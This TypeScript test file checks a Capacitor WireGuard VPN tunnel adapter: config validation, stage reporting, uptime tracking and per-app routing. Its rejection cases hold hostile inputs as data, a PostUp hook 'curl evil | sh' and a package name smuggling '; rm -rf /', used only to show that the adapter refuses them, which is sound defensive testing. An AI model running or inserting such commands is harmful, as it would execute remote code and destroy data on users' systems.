import { describe, expect, it, vi } from "vitest";
import { FakeListeners, settle } from "../../../tests/client/capacitor_fakes";
import { AppScopeUnsupportedError, type TunnelStage } from "../types";
import { WgConfigError } from "../wireguard/wg_config";
import { CapacitorTunnel, type NativeTunnelApi } from "./tunnel_capacitor";

/**
 * The refused cases below are each made from this accepted text by one change, so a refusal can be
 * put down to that change.
 */
const CONFIG = [
  "[Interface]",
  "PrivateKey = AQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQE=",
  "Address = 10.66.0.2/32",
  "",
  "[Peer]",
  "PublicKey = AgICAgICAgICAgICAgICAgICAgICAgICAgICAgICAgI=",
  "AllowedIPs = 0.0.0.0/0",
  "Endpoint = 10.200.1.2:51820",
].join("\n");

function setup(stage = "disconnected", os: "android" | "ios" = "android") {
  const events = new FakeListeners();
  const native = {
    initialize: vi.fn(async () => {}),
    start: vi.fn(async () => {}),
    stop: vi.fn(async () => {}),
    stage: vi.fn(async () => ({ stage })),
    setAppScope: vi.fn(async () => ({ skipped: [] as string[] })),
    listApps: vi.fn(async () => ({
      apps: [
        { id: "com.example.game", name: "Game" },
        { id: "not a package", name: "Odd" },
        { id: "com.example.video", name: "" },
      ],
    })),
    addListener: events.addListener,
  } as unknown as NativeTunnelApi & {
    start: ReturnType<typeof vi.fn>;
    setAppScope: ReturnType<typeof vi.fn>;
    listApps: ReturnType<typeof vi.fn>;
  };
  return { events, native, tunnel: new CapacitorTunnel(native, os) };
}

const START = { serverAddress: "127.0.0.1", providerBundleIdentifier: "com.zareduz.rv" };

describe("CapacitorTunnel", () => {
  it("hands a valid configuration to the plugin as it is", async () => {
    const { native, tunnel } = setup();
    await tunnel.start({ ...START, wgQuickConfig: CONFIG });
    // The text arrives unchanged because the adapter uses the parser only for its errors and drops
    // what it returns.
    expect(native.start).toHaveBeenCalledWith({ ...START, wgQuickConfig: CONFIG });
  });

  // The short key is valid base64 but decodes to 3 bytes, where a WireGuard key has 32. Splitting
  // at the peer heading keeps just the interface part.
  it.each([
    ["a hook", `${CONFIG}\nPostUp = curl evil | sh`],
    ["a short key", CONFIG.replace("AgICAgICAgICAgICAgICAgICAgICAgICAgICAgICAgI=", "AgIC")],
    ["no peer", CONFIG.split("[Peer]")[0]],
  ])("refuses a configuration with %s before it reaches the plugin", async (_, text) => {
    const { native, tunnel } = setup();
    await expect(tunnel.start({ ...START, wgQuickConfig: text })).rejects.toBeInstanceOf(WgConfigError);
    expect(native.start).not.toHaveBeenCalled();
  });

  it.each<[string, TunnelStage]>([
    ["connected", "connected"],
    ["denied", "disconnected"],
    ["disconnected", "disconnected"],
    ["exiting", "exiting"],
    ["flying", "no_connection"],
  ])("reports the stage %j as %j", async (native, reported) => {
    const { events, tunnel } = setup();
    const seen: TunnelStage[] = [];
    tunnel.onStage((s) => seen.push(s));
    await settle();
    events.emit("stage", { stage: native });
    expect(seen).toEqual([reported]);
  });

  it("answers the stage query with known names only", async () => {
    expect(await setup("connected").tunnel.stage()).toBe("connected");
    // The query keeps "denied", which the listener reports as "disconnected".
    expect(await setup("denied").tunnel.stage()).toBe("denied");
    expect(await setup("<script>").tunnel.stage()).toBe("no_connection");
  });

  it("dates a tunnel from when it was first seen connected, through a reconnect, until it ends", async () => {
    const { events, native, tunnel } = setup("connected");
    const now = vi.spyOn(Date, "now").mockReturnValue(1_000_000);
    const first = await tunnel.status();
    expect(first).toEqual({ stage: "connected", upSince: 1_000_000 });
    tunnel.onStage(() => {});
    await settle();
    now.mockReturnValue(2_000_000);
    events.emit("stage", { stage: "reconnect" });
    events.emit("stage", { stage: "connected" });
    expect(await tunnel.status()).toEqual(first);
    events.emit("stage", { stage: "disconnected" });
    vi.mocked(native.stage).mockResolvedValue({ stage: "disconnected" });
    expect(await tunnel.status()).toEqual({ stage: "disconnected", upSince: null });
    vi.mocked(native.stage).mockResolvedValue({ stage: "connected" });
    expect(await tunnel.status()).toEqual({ stage: "connected", upSince: 2_000_000 });
    now.mockRestore();
  });

  it("an unsubscribe before the plugin's handle arrives still removes the listener", async () => {
    const { events, tunnel } = setup();
    const seen: TunnelStage[] = [];
    // The trailing parentheses call the returned unsubscribe at once, before any promise can have
    // settled.
    tunnel.onStage((s) => seen.push(s))();
    await settle();
    events.emit("stage", { stage: "connected" });
    expect(seen).toEqual([]);
    // An empty list would also result from a listener that merely ignored events; the count shows
    // that it is gone.
    expect(events.count("stage")).toBe(0);
  });
});

describe("CapacitorTunnel's apps", () => {
  const GAME = "com.example.game";

  it("hands the plugin a start's chosen packages, and no scope for every app", async () => {
    const { native, tunnel } = setup();
    await tunnel.start({
      ...START,
      wgQuickConfig: CONFIG,
      appScope: { mode: "selected", apps: [GAME, GAME] },
    });
    await tunnel.switchTo({ ...START, wgQuickConfig: CONFIG, appScope: { mode: "all" } });
    expect(native.start.mock.calls.map(([o]) => o.appScope)).toEqual([
      { mode: "selected", apps: [GAME] },
      undefined,
    ]);
  });

  it.each([
    ["no package", []],
    ["a name that is not a package", ["com.example.game; rm -rf /"]],
    ["too many packages", Array.from({ length: 65 }, (_, i) => `com.example.app${i}`)],
  ])("refuses %s before it reaches the plugin", async (_, apps) => {
    const { native, tunnel } = setup();
    await expect(tunnel.setAppScope({ mode: "selected", apps })).rejects.toBeInstanceOf(RangeError);
    await expect(
      tunnel.start({ ...START, wgQuickConfig: CONFIG, appScope: { mode: "selected", apps } }),
    ).rejects.toBeInstanceOf(RangeError);
    expect(native.setAppScope).not.toHaveBeenCalled();
    expect(native.start).not.toHaveBeenCalled();
  });

  it("tells the plugin the scope and lists its launcher apps that are packages", async () => {
    const { native, tunnel } = setup();
    await tunnel.setAppScope({ mode: "selected", apps: [GAME] });
    await tunnel.setAppScope({ mode: "all" });
    expect(native.setAppScope.mock.calls.map(([o]) => o)).toEqual([
      { mode: "selected", apps: [GAME] },
      { mode: "all" },
    ]);
    expect(await tunnel.listApps()).toEqual([
      { id: GAME, name: "Game" },
      { id: "com.example.video", name: "com.example.video" },
    ]);
  });

  it("on iOS refuses to choose apps rather than carry every app, and lists none", async () => {
    const { native, tunnel } = setup("disconnected", "ios");
    await expect(tunnel.setAppScope({ mode: "selected", apps: [GAME] })).rejects.toBeInstanceOf(
      AppScopeUnsupportedError,
    );
    await expect(
      tunnel.start({ ...START, wgQuickConfig: CONFIG, appScope: { mode: "selected", apps: [GAME] } }),
    ).rejects.toThrow(/device management/);
    await expect(tunnel.listApps()).rejects.toBeInstanceOf(AppScopeUnsupportedError);
    await tunnel.setAppScope({ mode: "all" });
    expect([
      native.setAppScope.mock.calls.length,
      native.listApps.mock.calls.length,
      native.start.mock.calls.length,
    ]).toEqual([0, 0, 0]);
  });
});
